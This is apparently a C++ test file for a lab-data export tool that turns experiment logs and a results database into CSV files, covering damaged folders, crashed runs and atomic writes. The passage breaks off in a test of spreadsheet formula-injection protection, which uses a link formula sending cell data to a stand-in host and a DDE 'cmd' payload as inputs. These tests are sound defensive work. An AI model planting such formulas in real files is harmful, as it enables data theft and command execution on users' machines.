// wendrick-export over the data folders of two lab PCs: one with a run ledger
// (a line from before the ledger began, a completed run, a run cut off by a
// crash, a line of no run, a broken line, demographics and questionnaire
// answers), one written before the ledger existed; folders that are not what
// they should be; cells a spreadsheet would run as formulas; names in 8-bit
// text; a folder a running wendrick4 appends to while it is exported; the
// build named by every program and in every run. The real programs write
// the files; they are read back cell by cell.
#include <gtest/gtest.h>
#include <sqlite3.h>
#include <sys/stat.h>
#include <sys/wait.h>

#include <algorithm>
#include <atomic>
#include <cstdio>
#include <cstdlib>
#include <filesystem>
#include <functional>
#include <map>
#include <thread>

#include "core/BuildVersion.h"
#include "recording/PeriodLog.h"
#include "recording/ResultsDatabase.h"
#include "recording/ResultsRows.h"
#include "recording/RunLedger.h"
#include "testsupport/ProgramUnderTest.h"
#include "testsupport/ResultsDbTestSupport.h"
#include "testsupport/ScriptedPrompter.h"
#include "testsupport/TestFiles.h"
#include "tools/export/Export.h"

using namespace wendrick;
using namespace wendrick::testing;

namespace {

// Builds one Data.txt line of 22 tab-separated cells ending in CR LF. Only the subject, version,
// trial and running total vary; the other cells are fixed, so an expected cell can be read
// straight from this text.
std::string DataLine(const std::string& subject, const std::string& version, int trial, const std::string& total) {
    // The trial number is also the seconds digit: trial 1 runs from 10:00:01 to 10:00:02, trial 2
    // from 10:00:02 to 10:00:03. Trials must stay within 1 to 8, since 9 would give an end time of
    // 10:00:010. The date is the same for every line, which matters where a test gives its ledger
    // another day.
    return subject + "\t" + version + "\t" + std::to_string(trial) + "\t2026-12-15\t10:00:0" + std::to_string(trial) +
           "\t10:00:0" + std::to_string(trial + 1) + "\t0.05\t" + total +
           "\t1\t0\t0\t0\t2\t0\t0\t0\t0\t4\t2\t2\t0.1\t0.1\r\n";
}

// Builds the start line of a ledger run. `bytes` must be the length of Data.txt at the moment the
// run begins, because the export finds a run's periods by byte position. The time is 36000 seconds
// after midnight, 10:00:00, and the first of the ten setup cells is MaxTrial, 2.
RunLedgerLine Start(const std::string& id, const std::string& subject, std::uint64_t bytes) {
    RunLedgerLine l;
    l.id = {id, "wendrick3", "pc1", subject, ""};
    l.date = {2026, 12, 15};
    l.time = {36000};
    l.dataBytes = bytes;
    l.setup = {"2", "2", "4", "0", "0", "100", "2", "0", "2", "0"};
    return l;
}

// Turns a copy of the start line into its end line, so id, date and setup agree between the two.
// `bytes` is the length of Data.txt after the run's last period; the run owns what lies between
// the two counts. The end time is 36060 seconds, 10:01:00. What was played and whether answers
// were stored is left unset, and tests that need these set them afterwards.
RunLedgerLine End(RunLedgerLine l, std::uint64_t bytes, long periods, const std::string& total) {
    l.isStart = false;
    l.time = {36060};
    l.dataBytes = bytes;
    l.periods = periods;
    l.totalBonus = total;
    l.ending = RunEnding::Completed;
    return l;
}

// Runs the real wendrick-export; its exit status (124: it did not end within a minute).
int RunExport(const std::string& args, const std::string& errFile) {
    // The arguments go through the shell unquoted, so a caller quotes paths with spaces itself and
    // may add its own redirection of standard output. Standard error goes to `errFile`, where the
    // tests look for warnings and errors.
    const std::string cmd =
        "timeout 60 " + std::string(WENDRICK_BIN_DIR) + "/wendrick-export " + args + " 2>" + errFile;
    const int status = std::system(cmd.c_str());
    // A command that was ended by a signal has no exit status; -1 then differs from every status
    // the tests expect.
    return WIFEXITED(status) ? WEXITSTATUS(status) : -1;
}

// Runs one or more SQL statements on a database file. The assertions need a function that returns
// void, and a failed one leaves only this function: the calling test is marked as failed but goes
// on.
void Exec(const std::string& db, const std::string& sql) {
    sqlite3* h = nullptr;
    ASSERT_EQ(sqlite3_open(db.c_str(), &h), SQLITE_OK);
    ASSERT_EQ(sqlite3_exec(h, sql.c_str(), nullptr, nullptr, nullptr), SQLITE_OK) << sqlite3_errmsg(h);
    sqlite3_close(h);
}

TEST(Export, TwoPcsWithADuplicateSubjectACrashedRunAndAnOldFolder) {
    TempDir root;
    // The folder paths are part of what is checked: they appear in the warnings, in the Folder
    // column and inside the ids of derived runs.
    const std::string pc1 = root.file("pc1"), pc2 = root.file("pc2"), out = root.file("out");
    std::filesystem::create_directories(pc1);
    std::filesystem::create_directories(pc2);

    // pc1: header; a line from before the ledger; P01 completes two periods; a stray line of no run; a line
    // with a column missing; P02 is cut off after one period.
    std::string log = PeriodLogHeaderLine() + "\r\n" + DataLine("O1", "", 1, "5");  // before the ledger
    const RunLedger ledger(pc1 + "/Runs.txt");
    // The size is taken after O1's line was added, so that line lies before the first recorded run
    // and has to be derived from the lines themselves.
    const RunLedgerLine p01 = Start("r1", "P01", log.size());
    ASSERT_EQ(ledger.Append(p01), "");
    log += DataLine("P01", "", 1, "5.05") + DataLine("P01", "", 2, "5.1");
    ASSERT_EQ(ledger.Append(End(p01, log.size(), 2, "5.1")), "");
    // This line comes after r1's end count and before r2's start count, so no run covers it.
    log += DataLine("X", "", 1, "5");  // line 5: no run
    log += "P01\tbroken\r\n";          // line 6: two columns
    const RunLedgerLine p02 = Start("r2", "P02", log.size());
    ASSERT_EQ(ledger.Append(p02), "");
    log += DataLine("P02", "", 1, "5.15");
    // Data.txt can be written after the ledger because the ledger stores only byte counts. `log`
    // must not change between the counts and this write other than by growing at its end.
    WriteFile(pc1 + "/Data.txt", log);
    CreateResultsDb(pc1 + "/Lorvane.mdb");
    // The demographics row is stamped 09:59:00, a minute before r1 starts at 10:00:00, so its age,
    // gender and major belong to r1. The answers hold a comma, double quotes and a line break,
    // each of which forces quoting in the CSV.
    Exec(pc1 + "/Lorvane.mdb",
         "INSERT INTO datSubject VALUES ('P01','','continuous','Psychology','Male',25,'2026-12-15','09:59:00');"
         "INSERT INTO datQuestionnaire VALUES ('P01','',1,'7, hard');"
         "INSERT INTO datQuestionnaire VALUES ('P01','',2,'kept \"steady\"\r\nmostly');"
         "INSERT INTO datQuestionnaire VALUES ('P01','',3,'no');");

    // pc2, before the ledger: P01 again (two periods), then m05 (one period).
    WriteFile(pc2 + "/Data.txt", PeriodLogHeaderLine() + "\r\n" + DataLine("P01", "", 1, "5") +
                                     DataLine("P01", "", 2, "5.05") + DataLine("m05", "BATCH", 1, "5"));

    // The status is 0 although four warnings are expected: warnings alone do not make an export
    // fail.
    ASSERT_EQ(RunExport(pc1 + " " + pc2 + " --out " + out, root.file("err.txt")), 0);
    const std::string err = ReadFile(root.file("err.txt"));
    const std::string expectedWarnings[] = {
        pc1 + "/Data.txt line 6: 2 columns, expected 22; line skipped",
        pc1 + "/Runs.txt line 4: run r2 of subject \"P02\" has no end record (the program was cut off)",
        pc1 + "/Data.txt line 5: belongs to no recorded run",
        "subject \"P01\" is used by 2 runs: " + pc1 + "/Runs.txt line 2 (host pc1); " + pc2 + "/Data.txt line 2",
    };
    // The prefix and the line break are part of the search, so the whole warning has to match and
    // not just a piece of it.
    for (const std::string& w : expectedWarnings) EXPECT_NE(err.find("warning: " + w + "\n"), std::string::npos) << w;

    const std::string setup[] = {"2", "2", "4", "0", "0", "100", "2", "0", "2", "0"};
    // Parentheses, not braces: ten empty strings, one for each setup column of a row that has no
    // ledger run.
    const std::vector<std::string> noSetup(10);
    struct PeriodRow {
        std::string folder, host, run, derived, line, subject, version, trial, total;
        bool withSetup;
    };
    const PeriodRow periodRows[] = {
        {pc1, "pc1", "derived:" + pc1 + ":1", "yes", "2", "O1", "", "1", "5", false},
        {pc1, "pc1", "r1", "no", "3", "P01", "", "1", "5.05", true},
        {pc1, "pc1", "r1", "no", "4", "P01", "", "2", "5.1", true},
        {pc1, "pc1", "", "", "5", "X", "", "1", "5", false},
        {pc1, "pc1", "r2", "no", "7", "P02", "", "1", "5.15", true},
        {pc2, "", "derived:" + pc2 + ":1", "yes", "2", "P01", "", "1", "5", false},
        {pc2, "", "derived:" + pc2 + ":1", "yes", "3", "P01", "", "2", "5.05", false},
        {pc2, "", "derived:" + pc2 + ":2", "yes", "4", "m05", "BATCH", "1", "5", false},
    };
    const Table periods = ParseCsv(ReadFile(out + "/periods.csv"));
    ASSERT_EQ(periods.size(), std::size(periodRows) + 1);
    // Five leading columns (folder, host, run, derived, line), the 22 recorded cells, ten setup
    // cells and the condition make 38. A recorded cell with index n in Data.txt is therefore
    // column 5 + n here: the total, index 7, is column 12, and the last one, index 21, is column
    // 26.
    ASSERT_EQ(periods[0].size(), 5u + 22u + 10u + 1u);
    EXPECT_EQ(periods[0][0], "Folder");
    EXPECT_EQ(periods[0][5], "Subject");
    EXPECT_EQ(periods[0][26], "GoalLowerBound");
    EXPECT_EQ(periods[0][27], "MaxTrial");
    EXPECT_EQ(periods[0][36], "outFlowDelayLength");
    EXPECT_EQ(periods[0][37], "Condition");
    for (std::size_t i = 0; i < std::size(periodRows); ++i) {
        const PeriodRow& e = periodRows[i];
        const std::vector<std::string>& row = periods[i + 1];
        ASSERT_EQ(row.size(), 38u) << "row " << i;
        // The five leading columns and the first three recorded ones are compared together, which
        // ties each row to its folder, its run and its source line.
        const std::vector<std::string> lead = {e.folder, e.host,    e.run,     e.derived,
                                               e.line,   e.subject, e.version, e.trial};
        EXPECT_EQ(std::vector<std::string>(row.begin(), row.begin() + 8), lead) << "row " << i;
        EXPECT_EQ(row[12], e.total) << "row " << i;
        EXPECT_EQ(row[26], "0.1") << "row " << i;
        // Setup values come from the run's start line, so derived runs and the stray line have ten
        // empty cells instead of guesses.
        const std::vector<std::string> wantSetup =
            e.withSetup ? std::vector<std::string>(std::begin(setup), std::end(setup)) : noSetup;
        EXPECT_EQ(std::vector<std::string>(row.begin() + 27, row.begin() + 37), wantSetup) << "row " << i;
        EXPECT_EQ(row[37], "") << "row " << i;  // no plan, no condition
    }

    const Table runs = ParseCsv(ReadFile(out + "/runs.csv"));
    // A derived run takes its start and end from its lines: two periods give 10:00:01 to 10:00:03.
    // It leaves MaxTrial, Completed and Ending empty because nothing recorded them. r2, cut off,
    // is known not to be completed: it has no end time, and its final total of 5.15 comes from its
    // last period. Payment is the total with two decimals, so 5.1 becomes 5.10.
    Table expectedRuns = {
        {"RunId",     "Derived",    "Folder",  "Program", "Host",     "Subject",       "Version",
         "StartDate", "StartTime",  "EndDate", "EndTime", "MaxTrial", "PeriodsPlayed", "Completed",
         "Ending",    "FinalTotal", "Payment", "Age",     "Gender",   "Major"},
        {"derived:" + pc1 + ":1",
         "yes",
         pc1,
         "",
         "pc1",
         "O1",
         "",
         "2026-12-15",
         "10:00:01",
         "2026-12-15",
         "10:00:02",
         "",
         "1",
         "",
         "",
         "5",
         "5.00",
         "",
         "",
         ""},
        {"r1",       "no", pc1, "wendrick3", "pc1",       "P01", "",     "2026-12-15", "10:00:00", "2026-12-15",
         "10:01:00", "2",  "2", "yes",       "completed", "5.1", "5.10", "25",         "Male",     "Psychology"},
        {"r2", "no", pc1, "wendrick3", "pc1", "P02",  "",     "2026-12-15", "10:00:00", "",
         "",   "2",  "1", "no",        "",    "5.15", "5.15", "",           "",         ""},
        {"derived:" + pc2 + ":1",
         "yes",
         pc2,
         "",
         "",
         "P01",
         "",
         "2026-12-15",
         "10:00:01",
         "2026-12-15",
         "10:00:03",
         "",
         "2",
         "",
         "",
         "5.05",
         "5.05",
         "",
         "",
         ""},
        {"derived:" + pc2 + ":2",
         "yes",
         pc2,
         "",
         "",
         "m05",
         "BATCH",
         "2026-12-15",
         "10:00:01",
         "2026-12-15",
         "10:00:02",
         "",
         "1",
         "",
         "",
         "5",
         "5.00",
         "",
         "",
         ""},
    };
    // The build that wrote each run's start line (these ledgers name none).
    // and its condition (these folders have no plan).
    for (std::size_t i = 0; i < expectedRuns.size(); ++i) expectedRuns[i].push_back(i == 0 ? "Build" : "");
    // The order of these appends is the order of the columns: Build is column 20, Condition 21,
    // and the three loss columns follow. The whole table is compared at once, so a new column in
    // runs.csv needs its place here too.
    for (std::size_t i = 0; i < expectedRuns.size(); ++i) expectedRuns[i].push_back(i == 0 ? "Condition" : "");
    // The periods logged and lost, whether the answers were stored: only the
    // run with an end line can tell what was lost (none here), and these
    // ledgers do not say about answers.
    const std::vector<std::vector<std::string>> losses = {{"PeriodsLogged", "LostPeriods", "AnswersStored"},
                                                          {"1", "", ""},
                                                          {"2", "0", ""},
                                                          {"1", "", ""},
                                                          {"2", "", ""},
                                                          {"1", "", ""}};
    for (std::size_t i = 0; i < expectedRuns.size(); ++i)
        expectedRuns[i].insert(expectedRuns[i].end(), losses[i].begin(), losses[i].end());
    EXPECT_EQ(runs, expectedRuns);

    const Table answers = ParseCsv(ReadFile(out + "/questionnaire.csv"));
    // All three answers belong to r1, the one completed run of P01 in this folder. The P01 of pc2
    // gets none, since answers are joined within their own folder.
    const Table expectedAnswers = {
        {"Folder", "Host", "RunId", "Subject", "Version", "QuestionNumber", "QuestionAnswer"},
        {pc1, "pc1", "r1", "P01", "", "1", "7, hard"},
        {pc1, "pc1", "r1", "P01", "", "2", "kept \"steady\"\r\nmostly"},
        {pc1, "pc1", "r1", "P01", "", "3", "no"},
    };
    EXPECT_EQ(answers, expectedAnswers);

    // A folder that cannot be read: the others are still exported, the exit
    // status says something is missing.
    EXPECT_EQ(RunExport(pc2 + " " + root.file("no-such-pc") + " --out " + out, root.file("err2.txt")), 1);
    EXPECT_NE(ReadFile(root.file("err2.txt")).find("error: " + root.file("no-such-pc") + ": not a folder"),
              std::string::npos);
    // The first export left five runs in this folder. Finding only these shows that an export
    // replaces the files and does not append to them.
    EXPECT_EQ(ParseCsv(ReadFile(out + "/runs.csv")).size(), 3u);  // header and pc2's two runs
}

// Checks the two cell helpers without running a program: quoting and text encoding in CsvField,
// rounding in PaymentInCents.
TEST(Export, CsvFieldsAndPayments) {
    // A cell is quoted only when a comma, a quote or a line break calls for it, and a quote inside
    // is doubled. The last two entries show that a lone byte E9 becomes the two bytes C3 A9, while
    // text that is already UTF-8 is not converted a second time.
    const std::pair<std::string, std::string> fields[] = {
        {"plain", "plain"},
        {"a,b", "\"a,b\""},
        {"say \"hi\"", "\"say \"\"hi\"\"\""},
        {"two\nlines", "\"two\nlines\""},
        {"caf\xe9", "caf\xc3\xa9"},  // Latin-1 becomes UTF-8
        {"caf\xc3\xa9", "caf\xc3\xa9"},
    };
    for (const auto& [in, want] : fields) EXPECT_EQ(CsvField(in), want) << in;
    // Half a cent rounds up, 5.345 to 5.35, although no binary floating-point number equals 5.345
    // exactly. 9.999 carries into the whole part. An empty or non-numeric total gives an empty
    // payment, not 0.00, so that a missing amount cannot be read as an amount of nothing.
    const std::pair<std::string, std::string> payments[] = {{"5", "5.00"},      {"5.05", "5.05"}, {"5.345", "5.35"},
                                                            {"9.999", "10.00"}, {"", ""},         {"many", ""}};
    for (const auto& [in, want] : payments) EXPECT_EQ(PaymentInCents(in), want) << in;
}

}  // namespace

namespace {

// Runs the real program `command`; its standard output and exit status.
std::pair<std::string, int> Output(const std::string& command) {
    std::string out;
    // The pipe carries standard output only; what the program writes to standard error goes where
    // the test's own does.
    std::FILE* p = ::popen(("timeout 60 " + command).c_str(), "r");
    if (!p) return {out, -1};
    char buf[4096];
    // Reads until the program closes its output, before pclose waits for it; a program with more
    // output than the pipe holds could otherwise not finish. Appending by length keeps zero bytes.
    for (std::size_t n; (n = std::fread(buf, 1, sizeof buf, p)) > 0;) out.append(buf, n);
    const int status = ::pclose(p);
    return {out, WIFEXITED(status) ? WEXITSTATUS(status) : -1};
}

// The folder of one PC with two completed runs of two periods each.
void WriteTwoRuns(const std::string& pc, const std::string& first = "P01", const std::string& second = "P02") {
    std::filesystem::create_directories(pc);
    const RunLedger ledger(pc + "/Runs.txt");
    std::string log = PeriodLogHeaderLine() + "\r\n";
    for (const auto& [id, subject] : {std::pair<std::string, std::string>("r1", first), {"r2", second}}) {
        // The size must be read before the periods are added; the end line below reads it again
        // after them.
        const RunLedgerLine start = Start(id, subject, log.size());
        ASSERT_EQ(ledger.Append(start), "");
        log += DataLine(subject, "", 1, "5.05") + DataLine(subject, "", 2, "5.1");
        ASSERT_EQ(ledger.Append(End(start, log.size(), 2, "5.1")), "");
    }
    WriteFile(pc + "/Data.txt", log);
}

// Replaces every occurrence of `from`, which must not be empty.
std::string Replaced(std::string text, const std::string& from, const std::string& to) {
    // The search goes on behind the inserted text, so a replacement that itself contains `from` is
    // not replaced again without end.
    for (std::size_t at = 0; (at = text.find(from, at)) != std::string::npos; at += to.size())
        text.replace(at, from.size(), to);
    return text;
}

// Every case is judged by what the export does: its exit status, what it
// says (naming the file and line), and the rows it writes.
TEST(Export, FoldersThatAreNotWhatTheyShouldBe) {
    // One damaged or unusual folder. `make` alters a sound folder of two runs, `folders` gives the
    // command line's folders and may first create links or copies, and `says` lists texts that
    // must appear on standard error. `periods` and `runs` count rows without the header.
    struct Case {
        const char* what;
        std::function<void(const std::string& pc, const std::string& root)> make;
        std::function<std::string(const std::string& pc, const std::string& root)> folders;
        int exit;
        std::function<std::vector<std::string>(const std::string& pc, const std::string& root)> says;
        std::size_t periods, runs;
        std::vector<std::string> subjects;  // of the runs, in order
    };
    const auto justPc = [](const std::string& pc, const std::string&) { return pc; };
    const auto nothing = [](const std::string&, const std::string&) {};
    const std::vector<std::string> p01p02 = {"P01", "P02"};
    const Case cases[] = {
        {"a subject named Subject", [](const std::string& pc, const std::string&) { WriteTwoRuns(pc, "Subject"); },
         justPc, 0, [](const std::string&, const std::string&) { return std::vector<std::string>(); }, 4, 2,
         std::vector<std::string>{"Subject", "P02"}},
        {"a ledger emptied during the session",
         [](const std::string& pc, const std::string&) {
             // Everything up to the first line end is removed, which is the header alone. The four
             // run lines stay, and both runs still have to come out of them.
             const std::string text = ReadFile(pc + "/Runs.txt");
             WriteFile(pc + "/Runs.txt", text.substr(text.find("\r\n") + 2));
         },
         justPc, 0,
         [](const std::string& pc, const std::string&) {
             return std::vector<std::string>{"warning: " + pc + "/Runs.txt line 1: the header line is missing"};
         },
         4, 2, p01p02},
        {"other text in the ledger",
         [](const std::string& pc, const std::string&) {
             const std::string text = ReadFile(pc + "/Runs.txt");
             const std::size_t second = text.find("\r\n") + 2;
             WriteFile(pc + "/Runs.txt", text.substr(0, second) + "notes: PC 1 restarted\r\n" + text.substr(second));
         },
         justPc, 0,
         [](const std::string& pc, const std::string&) {
             return std::vector<std::string>{"warning: " + pc +
                                             "/Runs.txt line 2: 1 columns, expected at least 22; line skipped"};
         },
         4, 2, p01p02},
        {"Data.txt is a FIFO",
         [](const std::string& pc, const std::string&) {
             // mkfifo fails where a file exists, so the sound one goes first.
             std::filesystem::remove(pc + "/Data.txt");
             // Opening a FIFO for reading waits for a writer, and none ever comes. The export has
             // to look at the kind of file before it opens it; if it waited, the time limit would
             // end it with 124 instead of the expected 1.
             ASSERT_EQ(::mkfifo((pc + "/Data.txt").c_str(), 0600), 0);
         },
         justPc,
         1,
         [](const std::string& pc, const std::string&) {
             return std::vector<std::string>{"error: " + pc +
                                             "/Data.txt: is a FIFO (named pipe), not a regular file; refused"};
         },
         0,
         0,
         {}},
        {"Runs.txt is a FIFO",
         [](const std::string& pc, const std::string&) {
             // Data.txt is still sound here, but a folder whose ledger is refused gives no rows at
             // all: its periods are not exported as derived runs in place of the recorded ones.
             std::filesystem::remove(pc + "/Runs.txt");
             ASSERT_EQ(::mkfifo((pc + "/Runs.txt").c_str(), 0600), 0);
         },
         justPc,
         1,
         [](const std::string& pc, const std::string&) {
             return std::vector<std::string>{"error: " + pc + "/Runs.txt: is a FIFO (named pipe)"};
         },
         0,
         0,
         {}},
        {"Runs.txt is a link to /dev/zero",
         [](const std::string& pc, const std::string&) {
             std::filesystem::remove(pc + "/Runs.txt");
             // A link to a source that never ends. The message names a character device, so it is
             // the link's target that is judged, and the export must not try to read it to the
             // end.
             std::filesystem::create_symlink("/dev/zero", pc + "/Runs.txt");
         },
         justPc,
         1,
         [](const std::string& pc, const std::string&) {
             return std::vector<std::string>{"error: " + pc + "/Runs.txt: is a character device"};
         },
         0,
         0,
         {}},
        {"Data.txt is a folder",
         [](const std::string& pc, const std::string&) {
             // A directory can be opened on some systems and fails only when read, so it is
             // refused by its kind, like the FIFO.
             std::filesystem::remove(pc + "/Data.txt");
             std::filesystem::create_directory(pc + "/Data.txt");
         },
         justPc,
         1,
         [](const std::string& pc, const std::string&) {
             return std::vector<std::string>{"error: " + pc + "/Data.txt: is a folder, not a regular file; refused"};
         },
         0,
         0,
         {}},
        {"a broken Lorvane.mdb",
         [](const std::string& pc, const std::string&) {
             // A database that cannot be read costs only the demographics and the answers. Periods
             // and runs come from the two text files, so this is a warning and the status stays 0.
             WriteFile(pc + "/Lorvane.mdb", std::string(4096, 'J') + "not a database");
         },
         justPc, 0,
         [](const std::string& pc, const std::string&) {
             return std::vector<std::string>{"warning: " + pc + "/Lorvane.mdb: file is not a database"};
         },
         4, 2, p01p02},
        {"LF line ends (a converted copy)",
         [](const std::string& pc, const std::string&) {
             // Each converted line is one byte shorter, while the ledger's counts were taken with
             // CR LF. After the header alone, r1's start count is already one byte too far. Both
             // runs still have to be found. The 5 in the warning is the header and four periods.
             for (const char* f : {"/Data.txt", "/Runs.txt"})
                 WriteFile(pc + f, Replaced(ReadFile(pc + f), "\r\n", "\n"));
         },
         justPc, 0,
         [](const std::string& pc, const std::string&) {
             return std::vector<std::string>{"warning: " + pc + "/Data.txt: 5 lines end in LF alone"};
         },
         4, 2, p01p02},
        {"CR line ends (a converted copy)",
         [](const std::string& pc, const std::string&) {
             // With CR alone there is no LF in the file at all, so a reader that splits at LF
             // would see a single line. The warning gives both counts, 0 and 5.
             for (const char* f : {"/Data.txt", "/Runs.txt"})
                 WriteFile(pc + f, Replaced(ReadFile(pc + f), "\r\n", "\r"));
         },
         justPc, 0,
         [](const std::string& pc, const std::string&) {
             return std::vector<std::string>{"warning: " + pc + "/Data.txt: 0 lines end in LF alone and 5 in CR alone"};
         },
         4, 2, p01p02},
        {"Data.txt edited by hand",
         [](const std::string& pc, const std::string&) {
             WriteFile(pc + "/Data.txt", Replaced(ReadFile(pc + "/Data.txt"), "\t5.05\t", "\t5.0500\t"));
         },
         justPc, 0,
         [](const std::string& pc, const std::string&) {
             return std::vector<std::string>{"warning: " + pc + "/Runs.txt: its byte counts do not fall on the lines"};
         },
         4, 2, p01p02},
        {"a line of 3 MB without a line end, then more",
         [](const std::string& pc, const std::string&) {
             WriteFile(pc + "/Data.txt", ReadFile(pc + "/Data.txt") + std::string(3 << 20, 'x') + "\r\n");
         },
         justPc, 0,
         [](const std::string& pc, const std::string&) {
             return std::vector<std::string>{"warning: " + pc +
                                             "/Data.txt line 6: longer than 1048576 bytes; line skipped"};
         },
         4, 2, p01p02},
        {"the same folder by three paths", nothing,
         [](const std::string& pc, const std::string& root) {
             // A trailing slash and a symbolic link are other spellings of one folder. The first
             // path given is the one that is read, and each later one gets its own warning;
             // without this the rows would appear three times.
             std::filesystem::create_directory_symlink(pc, root + "/link");
             return pc + " " + pc + "/ " + root + "/link";
         },
         0,
         [](const std::string& pc, const std::string& root) {
             return std::vector<std::string>{"warning: " + pc + "/: the same folder as " + pc + "; read once",
                                             "warning: " + root + "/link: the same folder as " + pc + "; read once"};
         },
         4, 2, p01p02},
        {"a copy of the folder", nothing,
         [](const std::string& pc, const std::string& root) {
             // A copy is a different folder by its path, so only its contents give it away. Its
             // runs are left out, which keeps the counts at four periods and two runs.
             std::filesystem::copy(pc, root + "/copy", std::filesystem::copy_options::recursive);
             return pc + " " + root + "/copy";
         },
         0,
         [](const std::string& pc, const std::string& root) {
             return std::vector<std::string>{"warning: " + root + "/copy: holds the same runs as " + pc};
         },
         4, 2, p01p02},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        TempDir root;
        const std::string pc = root.file("pc1"), out = root.file("out");
        // The sound folder has to exist before `make` alters it, and `make` must be done before
        // `folders` is called, since that may copy or link the result.
        WriteTwoRuns(pc);
        c.make(pc, root.path().string());
        const std::string err = root.file("err.txt");
        EXPECT_EQ(RunExport(c.folders(pc, root.path().string()) + " --out " + out, err), c.exit);
        const std::string said = ReadFile(err);
        for (const std::string& s : c.says(pc, root.path().string()))
            EXPECT_NE(said.find(s), std::string::npos) << s << "\n" << said;
        // The word error is reserved for exports that end with a status other than 0; what is
        // merely skipped or repaired is a warning.
        if (c.exit == 0) {
            EXPECT_EQ(said.find("error:"), std::string::npos) << said;
        }
        const Table periods = ParseCsv(ReadFile(out + "/periods.csv"));
        const Table runs = ParseCsv(ReadFile(out + "/runs.csv"));
        // A refused folder has 0 rows, and the count of 1 then means that the files are still
        // written with their header line.
        ASSERT_EQ(periods.size(), c.periods + 1) << said;
        ASSERT_EQ(runs.size(), c.runs + 1) << said;
        std::vector<std::string> subjects;
        for (std::size_t i = 1; i < runs.size(); ++i) subjects.push_back(runs[i][5]);
        EXPECT_EQ(subjects, c.subjects);
        // Where the ledger still holds, every period is its run's.
        if (said.find("cut from") == std::string::npos) {
            // Column 2 is the run and column 5 the subject. The two runs have different subjects
            // in every case, so the subject alone tells which run a period must carry.
            for (std::size_t i = 1; i < periods.size(); ++i)
                EXPECT_EQ(periods[i][2], periods[i][5] == runs[1][5] ? "r1" : "r2") << "row " << i;
        }
    }
}

TEST(Export, AFailedExportLeavesTheEarlierOneInPlace) {
    TempDir root;
    const std::string pc = root.file("pc1"), out = root.file("out");
    WriteTwoRuns(pc);
    ASSERT_EQ(RunExport(pc + " --out " + out, root.file("err.txt")), 0);
    // The earlier contents are kept to compare with: an export that got through would add pc2's
    // rows to this file.
    const std::string periods = ReadFile(out + "/periods.csv");
    // More data, but runs.csv cannot be replaced: nothing changes.
    WriteTwoRuns(root.file("pc2"));
    // The file is swapped for a directory with something in it, which a file can neither replace
    // nor a plain delete remove. One of the three outputs is thus bound to fail while the others
    // could succeed, and the test asks that the set changes together or not at all.
    std::filesystem::remove(out + "/runs.csv");
    std::filesystem::create_directories(out + "/runs.csv/in-the-way");
    EXPECT_EQ(RunExport(pc + " " + root.file("pc2") + " --out " + out, root.file("err.txt")), 1);
    const std::string said = ReadFile(root.file("err.txt"));
    EXPECT_NE(said.find("error: " + out + ": the CSV files could not be written"), std::string::npos) << said;
    EXPECT_NE(said.find("nothing written to " + out), std::string::npos) << said;
    EXPECT_EQ(ReadFile(out + "/periods.csv"), periods);
    // The listing also shows that no temporary file stays behind after the failure. Directory
    // order is not defined, so the names are sorted before they are compared.
    std::vector<std::string> left;
    for (const auto& e : std::filesystem::directory_iterator(out)) left.push_back(e.path().filename().string());
    std::sort(left.begin(), left.end());
    EXPECT_EQ(left, (std::vector<std::string>{"periods.csv", "questionnaire.csv", "runs.csv"}));

    // An output folder that cannot be one: said at once.
    WriteFile(root.file("a-file"), "x");
    // A plain file stands where the output folder should be, so no CSV file could be created under
    // that path.
    EXPECT_EQ(RunExport(pc + " --out " + root.file("a-file"), root.file("err.txt")), 1);
    EXPECT_NE(ReadFile(root.file("err.txt"))
                  .find("error: " + root.file("a-file") + ": the CSV files cannot be written there"),
              std::string::npos)
        << ReadFile(root.file("err.txt"));
}

TEST(Export, CellsASpreadsheetWouldRunAsFormulasAreShownAsText) {
    const std::pair<std::string, std::string> text[] = {
        {"=HYPERLINK(\"http://x.invalid/?d=\"&B2,\"Pay\")", "'=HYPERLINK(\"http://x.invalid/?d=\"&B2,\"Pay\")"},
        {"+1", "'+1"},
        {"-2", "'-2"},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"\tx", "'\tx"},
        {"\rx", "'\rx"},
        {"P01", "P01"},
        {"", ""},
        {"a=b", "a=b"},
    };
    // A leading quote is added only when the first character is one of = + - @, a tab or a CR; an
    // equals sign further in, as in a=b, is harmless and stays.
    for (const auto& [in, want] : text) EXPECT_EQ(SpreadsheetSafe(in, CellKind::Text), want) << in;
    // In a number column a sign is ordinary, so a cell that is a number as a whole is left alone,
    // exponent included. A cell that is not one, such as =1+1 or a lone minus sign, is treated
    // like text.
    const std::pair<std::string, std::string> numbers[] = {{"-0.5", "-0.5"},  {"+3", "+3"}, {"-1e-05", "-1e-05"},
                                                           {"=1+1", "'=1+1"}, {"-", "'-"},  {"12", "12"}};
    for (const auto& [in, want] : numbers) EXPECT_EQ(SpreadsheetSafe(in, CellKind::Number), want) << in;

    TempDir root;
    const std::string pc = root.file("pc1");
    const std::string formula = "=HYPERLINK(\"http://x.invalid/?d=\"&B2,\"Pay\")";
    // Both subjects begin with a character that starts a formula, so the real program has to
    // protect them in all three files.
    WriteTwoRuns(pc, formula, "@SUM(A1)");
    // A negative environment flow (EnvOutflow) is a number like any other.
    WriteFile(pc + "/Data.txt", Replaced(ReadFile(pc + "/Data.txt"), "\t1\t0\t0\t0\t2\t", "\t1\t0\t0\t-1\t2\t"));
    CreateResultsDb(pc + "/Lorvane.mdb");
    // A doubled single quote is SQL's way to write one, so the stored answer is +cmd|' /C
    // calc'!A0. The demographics time is 09:59:00 and both runs start in the same second after it;
    // the row goes to the second run because that is the first one with its subject.
    Exec(pc + "/Lorvane.mdb",
         "INSERT INTO datSubject VALUES ('@SUM(A1)','','continuous','-dash','=1+1',25,'2026-12-15','09:59:00');"
         "INSERT INTO datQuestionnaire VALUES ('@SUM(A1)','',1,'+cmd|'' /C calc''!A0');");

    for (const bool raw : {false, true}) {
        SCOPED_TRACE(raw ? "--raw" : "safe");
        const std::string out = root.file(raw ? "raw" : "safe");
        ASSERT_EQ(RunExport(pc + " --out " + out + (raw ? " --raw" : ""), root.file("err.txt")), 0);
        // The expected prefix: nothing with --raw, a single quote without it. The checks that use
        // it cover text cells; age, total and flow are expected unchanged both times.
        const std::string a = raw ? "" : "'";
        const Table runs = ParseCsv(ReadFile(out + "/runs.csv"));
        ASSERT_EQ(runs.size(), 3u);
        EXPECT_EQ(runs[1][5], a + formula);
        EXPECT_EQ(runs[2][5], a + "@SUM(A1)");
        EXPECT_EQ(runs[2][17], "25");         // Age
        EXPECT_EQ(runs[2][18], a + "=1+1");   // Gender
